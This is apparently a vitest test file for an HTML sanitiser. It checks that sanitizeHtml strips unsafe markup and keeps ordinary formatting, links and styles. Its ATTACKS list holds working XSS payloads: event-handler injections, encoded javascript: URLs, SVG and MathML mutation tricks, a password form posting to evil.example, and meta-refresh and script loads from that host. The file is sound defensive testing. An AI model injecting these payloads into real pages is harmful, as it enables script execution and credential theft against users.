// @vitest-environment jsdom
// DOMPurify drops ordinary elements under happy-dom; jsdom parses as a browser does.
import { describe, expect, it } from 'vitest'
import { cleanStyle, sanitizeHtml } from './sanitize'

/**
 * Kept apart from ALLOWED_TAGS in sanitize.ts, so widening the sanitiser's list does not widen
 * this check with it. An element missing here, such as svg, math or template, is reported.
 */
const SAFE_TAGS = new Set([
  'p', 'br', 'hr', 'div', 'span', 'section', 'article', 'header', 'footer', 'figure', 'figcaption',
  'strong', 'b', 'em', 'i', 'u', 's', 'strike', 'del', 'ins', 'mark', 'small', 'sub', 'sup', 'font',
  'h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'ul', 'ol', 'li', 'dl', 'dt', 'dd',
  'table', 'caption', 'colgroup', 'col', 'thead', 'tbody', 'tfoot', 'tr', 'th', 'td',
  'blockquote', 'pre', 'code', 'a', 'img',
])
/**
 * The last alternative admits relative addresses: a run of letters, digits, "_" or "-" must end at
 * "/", ".", "?", "#" or the end of the text. "uploads/a.png" passes at "uploads/", while
 * "javascript:alert(1)" stops at the colon and matches nothing.
 */
const SAFE_URL = /^(?:https?:\/\/|mailto:|tel:|data:image\/|[/.#?]|[a-z0-9_-]+(?:[/.?#]|$))/i

/** Every element and attribute of the output, checked the way a browser would read them. */
function unsafeParts(html: string): string[] {
  // Parsing decodes character references, so "&#106;avascript:" is judged as "javascript:". A
  // document made by DOMParser runs no scripts, so raw attacks can be inspected too.
  const doc = new DOMParser().parseFromString(`<body>${html}</body>`, 'text/html')
  const found: string[] = []
  for (const el of Array.from(doc.body.querySelectorAll('*'))) {
    if (!SAFE_TAGS.has(el.localName)) found.push(`<${el.localName}>`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // An id or name can shadow a property of document, and a class would pick up the app's own
      // styles, so these count as unsafe beside event attributes.
      if (name.startsWith('on') || name === 'id' || name === 'class' || name === 'name') found.push(`@${name}`)
      // Browsers ignore leading blanks in an address, hence the trim. A tab inside the scheme
      // stays: in "java\tscript:" a tab follows "java", which fits no alternative, so the link is
      // reported.
      if ((name === 'href' || name === 'src') && !SAFE_URL.test(attr.value.trim())) found.push(`${name}=${attr.value}`)
      if (name === 'style' && /position\s*:\s*(fixed|absolute|sticky)|expression|javascript/i.test(attr.value)) {
        found.push(`style=${attr.value}`)
      }
    }
  }
  // Catches what the element walk misses: the parser merges a second body tag with onload into the
  // body itself, which querySelectorAll does not return. Named references are removed first so
  // that one inside a word does not split it. Visible text holding "alert(" is reported as well.
  if (/javascript:|vbscript:|onerror|onload|alert\(/i.test(html.replace(/&[a-z]+;/g, ''))) found.push('script text')
  return found
}

const ATTACKS: string[] = [
  '<img src=x onerror=alert(1)>',
  '<script>alert(1)</script>',
  '<p>hi<script src="https://evil.example/x.js"></script></p>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="  JaVaScRiPt:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<img src="javascript:alert(1)">',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<svg onload=alert(1)><circle r="5"/></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<form action="https://evil.example"><input name="pw" type="password"><button>go</button></form>',
  '<input onfocus=alert(1) autofocus>',
  '<textarea onfocus=alert(1) autofocus></textarea><select><option>1</option></select>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">fake login</div>',
  '<p style="POSITION: Absolute; top:0">x</p>',
  '<p style="width: expression(alert(1))">x</p>',
  '<p style="background:url(javascript:alert(1))">x</p>',
  '<p class="van-overlay" id="app">x</p>',
  '<img src=x name=getElementById>',
  '<details open ontoggle=alert(1)>x</details>',
  '<video><source onerror=alert(1)></video><audio src=x onerror=alert(1)></audio>',
  '<body onload=alert(1)>x</body>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<p title="x" onclick="alert(1)" onmouseover="alert(1)">x</p>',
  '<a href="https://ok.example" onclick="alert(1)">x</a>',
  '<template><img src=x onerror=alert(1)></template>',
]

describe('sanitizeHtml against attacks', () => {
  // An attack that unsafeParts could not see would pass the next test whatever the sanitiser did.
  // A new entry in ATTACKS must therefore hold something it recognises; a failure prints the
  // missed entries.
  it('the check finds something unsafe in each raw attack', () => {
    expect(ATTACKS.filter((attack) => unsafeParts(attack).length === 0)).toEqual([])
  })

  it.each(ATTACKS)('%s', (attack) => {
    const out = sanitizeHtml(attack)
    expect(unsafeParts(out)).toEqual([])
    // Once clean, the output is stable: sanitising it again changes nothing.
    expect(sanitizeHtml(out)).toBe(out)
  })
})

describe('sanitizeHtml keeps ordinary content', () => {
  it.each([
    ['<p>Hello <strong>bold</strong>, <em>em</em>, <b>b</b>, <i>i</i>, <u>u</u></p>'],
    ['<h1>T</h1><h3>S</h3><blockquote>q</blockquote>'],
    ['<ul><li>a</li><li>b</li></ul><ol start="3"><li>c</li></ol>'],
    ['<table border="1"><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td>1</td><td rowspan="2">2</td></tr></tbody></table>'],
    ['<p>line<br>two</p>'],
    ['<img src="https://cdn.example/a.jpg" alt="a" width="300">'],
    ['<img src="/uploads/2021/a.png">'],
    ['<img src="uploads/a.png">'],
    ['<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['<p style="color: red; text-align: center">x</p>'],
    ['<span style="position: relative; font-size: 14px">x</span>'],
    ['<p style="background: url(&quot;data:image/png;base64,AAAA&quot;) no-repeat">x</p>'],
  ])('%s', (html) => {
    // Holds only for input already written as the serialiser and cleanStyle write it: one space
    // after a style's colon, "; " between declarations and none at the end, escaped quotes, an
    // explicit tbody. Links are tested apart because they gain target and rel.
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('opens links beside the app', () => {
    const doc = new DOMParser().parseFromString(sanitizeHtml('<a href="https://ok.example/a?b=1">ok</a>'), 'text/html')
    const a = doc.querySelector('a')!
    expect(a.getAttribute('href')).toBe('https://ok.example/a?b=1')
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    expect(a.textContent).toBe('ok')
  })

  it('keeps mailto, tel and relative links, and the text of a refused one', () => {
    expect(sanitizeHtml('<a href="tel:10086">t</a>')).toContain('href="tel:10086"')
    expect(sanitizeHtml('<a href="mailto:a@b.cn">m</a>')).toContain('href="mailto:a@b.cn"')
    expect(sanitizeHtml('<a href="/pages/x?id=1">r</a>')).toContain('href="/pages/x?id=1"')
    // With href refused, the hook takes its other branch and adds neither target nor rel, so a
    // bare anchor remains.
    expect(sanitizeHtml('<a href="javascript:alert(1)">keep me</a>')).toBe('<a>keep me</a>')
    expect(sanitizeHtml('<form><p>text</p></form>')).toBe('<p>text</p>')
  })

  // A number becomes text before DOMPurify is reached, whereas objects and arrays give "" instead
  // of being stringified. Text without tags keeps its bare "&".
  it.each([
    [null, ''],
    [undefined, ''],
    ['', ''],
    [12, '12'],
    [{ a: 1 }, ''],
    [['<p>x</p>'], ''],
    ['plain text & more', 'plain text & more'],
  ])('%j gives %j', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected)
  })
})

describe('cleanStyle', () => {
  // In the expression case the brackets nest to depth 2 and return to 0 before the ";", so height
  // survives as its own declaration. The ";" in the data address is inside quotes and splits
  // nothing. "color" has no colon and is skipped; -moz-binding is refused by its property name.
  it.each([
    ['color:red;position:fixed;top:0', 'color: red; top: 0'],
    ['position: sticky', ''],
    ['position:absolute !important', ''],
    ['position: relative', 'position: relative'],
    ['width:expression(alert(1));height:10px', 'height: 10px'],
    ['background:url("data:image/png;base64,AA;BB");color:#333', 'background: url("data:image/png;base64,AA;BB"); color: #333'],
    ['-moz-binding:url(x.xml#y)', ''],
    ['color', ''],
    [';;color: blue;;', 'color: blue'],
  ])('%s', (input, expected) => {
    expect(cleanStyle(input)).toBe(expected)
  })
})
